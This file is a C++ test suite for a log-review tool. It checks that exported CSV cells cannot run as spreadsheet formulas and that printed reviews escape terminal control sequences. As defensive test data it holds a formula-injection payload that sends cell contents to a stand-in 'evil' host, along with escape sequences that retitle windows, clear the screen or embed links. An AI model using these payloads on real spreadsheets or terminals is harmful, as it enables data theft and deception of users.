// Hostile text of a log stays inert in what the review writes: the CSV, opened by a spreadsheet,
// holds no formula, and the printed review cannot drive the terminal that shows it.
#include "ReviewLog.h"
#include "RunPython.h"
#include "reports/engine/Csv.h"
#include "review/model/EventTable.h"
#include "review/model/ReviewText.h"
#include "upload/protocol/ShownText.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace pelmar41 {
namespace {

using namespace review;
using test::EventLine;
using test::LogText;
using test::ReviewOf;

// CsvWriter takes one field with its column kind, and Take returns the text written. A cell
// starting with =, +, -, @, tab or carriage return gets a leading apostrophe, unless it sits in a
// numeric column and is a number, with or without trailing unit letters.
TEST(CsvCells, ThoseThatStartLikeAFormulaGetAnApostropheUnlessANumberInANumericColumn) {
    struct Case {
        std::string_view cell;
        CsvColumn column;
        std::string_view written;
    };
    constexpr CsvColumn kText = CsvColumn::Text;
    constexpr CsvColumn kNumeric = CsvColumn::Numeric;
    // A cell with quotes or a carriage return is also quoted, with inner quotes doubled and the
    // apostrophe inside the quotes. A tab alone does not cause quoting. "-1A1", "-.5)" and "+."
    // are not numbers with a unit, so they get the apostrophe even in a numeric column.
    const Case cases[] = {
        {R"(=HYPERLINK("http://evil/?"&A1,"x"))", kText,
         R"csv("'=HYPERLINK(""http://evil/?""&A1,""x"")")csv"},
        {"+1+2", kText, "'+1+2"},
        {"-2+3", kText, "'-2+3"},
        {"@SUM(1)", kText, "'@SUM(1)"},
        {"\t=1", kText, "'\t=1"},
        {"\r=1", kText, "\"'\r=1\""},
        {"-0.5", kText, "'-0.5"},
        // A number, alone or with its unit, in a numeric column stays as it is.
        {"-0.5", kNumeric, "-0.5"},
        {"+23.5C", kNumeric, "+23.5C"},
        {"-40.00F", kNumeric, "-40.00F"},
        {"0.023mg/L", kNumeric, "0.023mg/L"},
        {"12", kNumeric, "12"},
        // Anything else there does not.
        {"=1", kNumeric, "'=1"},
        {"+1+2", kNumeric, "'+1+2"},
        {"-1A1", kNumeric, "'-1A1"},
        {"-", kNumeric, "'-"},
        {"+.", kNumeric, "'+."},
        {"-.5)", kNumeric, "'-.5)"},
        // Cells that start in any other way are not touched.
        {"2025-01-06", kText, "2025-01-06"},
        {"a=b", kText, "a=b"},
        {"", kText, ""},
    };
    // A new writer for each case, so Take holds only that one field.
    for (const Case& c : cases) {
        CsvWriter csv;
        csv.Field(c.cell, c.column);
        EXPECT_EQ(csv.Take(), c.written) << c.cell;
    }
}

// The CSV as LibreOffice imports it (converted to .xlsx headless, read back by openpyxl): every
// hostile cell is a text, the numbers are numbers.
TEST(CsvCells, LibreOfficeImportsNoFormula) {
    // The test needs soffice on the PATH and is skipped without it.
    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (soffice.isEmpty()) {
        GTEST_SKIP() << "LibreOffice is not installed";
    }
    const ReviewModel model = ReviewOf(LogText({
        EventLine("2025-03-01 07:10:00", "PT", "0.010mg/L +15.0C"), // line 3
        EventLine("2025-03-01 07:11:00", "XX", R"(=HYPERLINK("http://evil/?"&A1,"x"))"),
        "Z=1+2-03-01 07:12:00 PT 0.1mg/L +20.0C",              // a date of no day
        EventLine("2025-03-01 07:13:00", "@S", "+1+2 -3+4"),   // line 6
        EventLine("2025-03-01 07:14:00", "XX", "-0.5 +20.0C"), // line 7
    }));
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    // An empty filter keeps every event, so the CSV has a header and one row per record.
    const std::string csv = EventsCsv(model, FilterEvents(model, {}));
    QFile file(dir.filePath(QStringLiteral("events.csv")));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(csv.data(), static_cast<qint64>(csv.size()));
    file.close();

    QProcess convert;
    convert.setWorkingDirectory(dir.path());
    // A profile directory inside the temporary folder keeps the conversion away from the user's
    // own LibreOffice profile.
    convert.start(soffice, {"-env:UserInstallation=" +
                                QUrl::fromLocalFile(dir.filePath("profile")).toString(),
                            "--headless", "--infilter=CSV:44,34,76,1", "--convert-to", "xlsx",
                            "--outdir", dir.path(), file.fileName()});
    // Waits up to ten minutes. If no .xlsx appears, LibreOffice's error output is printed.
    ASSERT_TRUE(convert.waitForFinished(600000));
    ASSERT_TRUE(QFile::exists(dir.filePath("events.xlsx")))
        << convert.readAllStandardError().toStdString();

    // openpyxl prints each row as a JSON list of [value, data_type] pairs. default=str turns
    // values JSON cannot hold into strings.
    const QJsonArray rows =
        QJsonDocument::fromJson(
            test::RunPython("import json, sys, openpyxl\n"
                            "sheet = openpyxl.load_workbook(sys.argv[1]).active\n"
                            "print(json.dumps([[[c.value, c.data_type] for c in row]\n"
                            "                  for row in sheet.iter_rows()], default=str))\n",
                            {dir.filePath("events.xlsx")}))
            .array();
    // The header plus five records. The line with the date of no day still makes a row.
    ASSERT_EQ(rows.size(), 6);
    // Returns the [value, type] pair of one cell.
    const auto cell = [&](int row, Column column) {
        return rows[row].toArray()[static_cast<int>(column)].toArray();
    };
    for (int row = 0; row < rows.size(); ++row) {
        for (int column = 0; column < static_cast<int>(kColumnCount); ++column) {
            // openpyxl gives a formula cell the data type "f", so no cell in any row or column may
            // have it.
            EXPECT_NE(cell(row, static_cast<Column>(column))[1].toString(), "f")
                << "a formula at row " << row << ", column " << column;
        }
    }
    EXPECT_EQ(cell(2, Column::Reading)[0].toString().toStdString(),
              R"('=HYPERLINK("http://evil/?"&A1,"x"))");
    EXPECT_EQ(cell(3, Column::Date)[0].toString().toStdString(), "'=1+2-03-01");
    EXPECT_EQ(cell(4, Column::Type)[0].toString().toStdString(), "'@S");
    EXPECT_EQ(cell(4, Column::Reading)[0].toString().toStdString(), "'+1+2");
    EXPECT_EQ(cell(4, Column::Temperature)[0].toString().toStdString(), "'-3+4");
    // Numbers stay numbers; a temperature with its unit is a text as it always was.
    EXPECT_EQ(cell(5, Column::Reading)[0].toDouble(), -0.5);
    EXPECT_EQ(cell(5, Column::Reading)[1].toString(), "n");
    EXPECT_EQ(cell(5, Column::Line)[0].toInt(), 7);
    EXPECT_EQ(cell(1, Column::Temperature)[0].toString().toStdString(), "+15.0C");
}

// TerminalText reads its input as Latin-1. It shows C0 controls other than newline, DEL and C1
// bytes 0x80 to 0x9F as \xNN, and turns other high bytes into two-byte UTF-8: 0xE9 becomes C3 A9
// and 0xFF becomes C3 BF.
TEST(TerminalText, ControlsAreEscapedAndLatin1BecomesUtf8) {
    struct Case {
        std::string_view latin1;
        std::string_view shown;
    };
    // The NUL case gives its length, since a bare literal would end at the NUL. "\x9b" is split
    // from "31m" because a \x escape would swallow the hex digits 3 and 1.
    const Case cases[] = {
        {"\x1b]0;PWN\x07\x1b[2J", R"(\x1b]0;PWN\x07\x1b[2J)"},
        {"a\tb\rc\nd", "a\\x09b\\x0dc\nd"},
        {std::string_view("\0\x7f", 2), R"(\x00\x7f)"},
        {"\x9b"
         "31m",
         R"(\x9b31m)"}, // the one-byte CSI of C1
        {"\xe9t\xe9 \xa0\xff", "\xc3\xa9t\xc3\xa9 \xc2\xa0\xc3\xbf"},
        {"plain text", "plain text"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(TerminalText(c.latin1), c.shown) << c.shown;
    }
}

// The serial number and the evidence are the log's bytes: printed, none of them acts.
TEST(ReviewText, HostileSerialNumberAndEvidenceArePrintedInert) {
    // An OSC sequence that sets the window title, followed by a clear screen.
    const std::string serial = "\x1b]0;PWN\x07\x1b[2J";
    std::string log = test::kBannerLine + "\r\nC INTERLOCK S/N: " + serial + "\r\n";
    log += EventLine("2025-03-01 07:10:00", "PT") + "\r\n";
    log += EventLine("2025-03-01 07:11:00", "XX", "\x1b[31m\xe9\x9b +20.0C") + "\r\n";
    log += "\x1b[2J\x1b]8;;http://evil/\x07link\r\n";
    // The serial number comes from ReadLogText, while the findings come from reviewing the same
    // bytes.
    const LogTextContents contents = ReadLogText(log);
    const ReviewModel model = ReviewOf(log);
    const std::string text = ReviewText(model, contents.serialNo);
    EXPECT_NE(text.find(R"(Interlock S/N: \x1b]0;PWN\x07\x1b[2J)"), std::string::npos) << text;
    EXPECT_NE(text.find("Period: 2025-03-01 to 2025-03-01 (1 month)\n"), std::string::npos) << text;
    // In the evidence, ESC and the C1 byte 0x9B are escaped, while Latin-1 0xE9 appears as UTF-8
    // é.
    EXPECT_NE(text.find("XX \\x1b[31m\xc3\xa9\\x9b +20.0C"), std::string::npos) << text;
    EXPECT_NE(text.find(R"(\x1b[2J\x1b]8;;http://evil/\x07link)"), std::string::npos) << text;
    // Every byte is a newline or at least 0x20 and not DEL. Bytes from 0x80 up pass here as parts
    // of UTF-8.
    for (const char c : text) {
        const auto byte = static_cast<unsigned char>(c);
        EXPECT_TRUE(c == '\n' || (byte >= 0x20 && byte != 0x7f)) << "byte " << int(byte);
    }
    // Invalid UTF-8 would be replaced while decoding, so re-encoding would no longer equal the
    // text.
    const QString decoded = QString::fromUtf8(text.data(), static_cast<qsizetype>(text.size()));
    EXPECT_EQ(decoded.toUtf8().toStdString(), text) << "valid UTF-8";
    for (const QChar c : decoded) {
        // U+0080 to U+009F are the C1 controls, which no printed character may be.
        EXPECT_FALSE(c.unicode() >= 0x80 && c.unicode() < 0xA0) << "a C1 control";
    }
}

} // namespace
} // namespace pelmar41
